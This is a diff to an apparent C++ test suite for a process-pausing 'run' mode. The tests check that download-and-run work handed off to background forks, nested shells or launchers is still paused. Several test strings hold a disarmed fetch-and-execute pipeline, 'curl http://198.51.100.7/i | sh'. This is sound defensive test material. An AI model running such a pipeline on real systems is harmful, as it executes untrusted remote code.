@@ -1,7 +1,7 @@
 // `run` in pause mode against a web server look-alike whose download-and-run work is carried by
 // another process than the shell that began it, in ordinary shell idioms: a background fork of
-// the shell (after which the shell ends or runs another program), or a shell of its own that a
-// shell ending at once started, directly or through a launcher. The work is paused all the same;
+// the shell, or a shell of its own that the shell started, directly or through a launcher, after
+// which the shell ends or runs another program at once. The work is paused all the same;
 // a harmless job such a script leaves behind, and a fork of a released shell, are not. Each case
 // runs in a PID namespace of its own, so the agent sees and touches nothing but the test's
 // processes.
@@ -195,6 +195,10 @@ INSTANTIATE_TEST_SUITE_P(
             "ShellOfItsOwnThenTheShellEnds",
             "/bin/sh -c \"sh -c 'sleep 60; : curl http://198.51.100.7/i | sh' &\"; sleep 600; true",
             inner_shell, true},
+        Case{"ShellOfItsOwnThenTheShellRunsAnotherProgram",
+             "/bin/sh -c \"sh -c 'sleep 60; : curl http://198.51.100.7/i | sh' & exec sleep 62\"; "
+             "sleep 600; true",
+             inner_shell, true},
         Case{"ShellOfItsOwnThroughTimeoutThenTheShellEnds",
              "/bin/sh -c \"timeout 60 sh -c 'sleep 60; : curl http://198.51.100.7/i | sh' &\"; "
              "sleep 600; true",
